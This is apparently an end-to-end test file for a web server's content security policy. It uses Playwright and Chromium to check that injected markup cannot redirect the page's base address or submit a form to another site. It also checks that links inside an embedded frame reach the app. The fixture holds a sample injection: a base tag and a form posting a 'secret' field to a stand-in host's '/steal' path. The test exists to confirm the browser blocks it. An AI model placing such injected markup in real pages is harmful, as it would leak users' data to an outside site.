import fs from 'node:fs';
import path from 'node:path';
import type { FastifyInstance } from 'fastify';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildServer } from '../server/app';
import { temporaryFolder } from '../server/db/testing/temporary_folder';
import { launchChromium } from './testing/chromium';
import { bundleTestPage, testPageHtml } from './testing/test_page_bundle';

/**
 * A page of the server's own with what injected markup would add: a base address and a form that
 * point at another site. The server's content policy is what the browser must refuse them by.
 */
const injectedPage = `<!doctype html>
<html lang="en"><head><base href="http://elsewhere.invalid/"><title>probe</title></head>
<body><form id="leak" action="http://elsewhere.invalid/steal" method="post">
<input name="secret" value="1"></form></body></html>`;

describe('the content policy in Chromium', () => {
  const folder = temporaryFolder('quorz-csp-');
  let app: FastifyInstance;
  let browser: Browser;
  let page: Page;
  let origin: string;

  beforeAll(async () => {
    const appDir = path.join(folder.dir, 'app');
    fs.mkdirSync(appDir);
    fs.writeFileSync(path.join(appDir, 'index.html'), injectedPage);
    fs.writeFileSync(path.join(appDir, 'web_view.html'), testPageHtml('web view', '/web_view_page.js'));
    fs.writeFileSync(
      path.join(appDir, 'web_view_page.js'),
      await bundleTestPage('e2e/testing/web_view_page.tsx'),
    );
    app = await buildServer({ port: 0, host: '127.0.0.1', dataDir: path.join(folder.dir, 'data'), appDir });
    origin = await app.listen({ port: 0, host: '127.0.0.1' });
    browser = await launchChromium();
    page = await browser.newPage();
    await page.goto(`${origin}/`);
  });
  afterAll(async () => {
    await browser?.close();
    await app?.close();
    folder.remove();
  });

  it('keeps the page’s base address its own', async () => {
    expect(await page.evaluate(() => document.baseURI)).toBe(`${new URL(page.url()).origin}/`);
  });

  it('refuses to send a form to another site', async () => {
    const requested: string[] = [];
    await page.route('http://elsewhere.invalid/**', (route) => {
      requested.push(route.request().url());
      return route.abort();
    });
    const violated = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective));
          (document.getElementById('leak') as HTMLFormElement).submit();
        }),
    );
    expect(violated).toBe('form-action');
    expect(requested).toEqual([]);
  });

  it('lets a link tapped in a content page reach the app, through the page’s own link reporter', async () => {
    const viewPage = await browser.newPage();
    const refusedScripts: string[] = [];
    viewPage.on('console', (message) => {
      if (message.text().includes('script-src')) refusedScripts.push(message.text());
    });
    // Were the reporter refused, the tap would lead the frame itself away: nowhere, here.
    await viewPage.route('https://quorz.app/**', (route) => route.abort());
    await viewPage.goto(`${origin}/web_view.html`);
    // Until the frame has loaded, its spinner's layer lies over it and takes the tap, as it would a
    // person's: the tap waits until the frame itself is what a tap on the link's place would hit.
    const frame = viewPage.locator('iframe[title="House rules"]');
    await expect
      .poll(() =>
        frame.evaluate((element) => {
          const box = element.getBoundingClientRect();
          return document.elementFromPoint(box.left + 20, box.top + 20) === element;
        }),
      )
      .toBe(true);
    // A tap that comes just as the frame has loaded is at times lost before the frame takes input
    // (no click reaches its page, and nothing is reported): a person taps again, and so does this.
    const link = viewPage
      .frameLocator('iframe[title="House rules"]')
      .getByRole('link', { name: 'Our routes' });
    const opened = viewPage.getByTestId('status').filter({ hasText: 'Opened' });
    for (let tap = 1; ; tap += 1) {
      await link.click();
      const reached = await opened.waitFor({ timeout: 3_000 }).then(
        () => true,
        () => false,
      );
      if (reached) break;
      if (tap === 3) throw new Error('three taps on the link never reached the app');
    }
    expect(await viewPage.getByTestId('status').textContent()).toBe(
      'Opened /location/bigwall {"tab":"routes"}',
    );
    expect(refusedScripts).toEqual([]);
    await viewPage.close();
  });
});
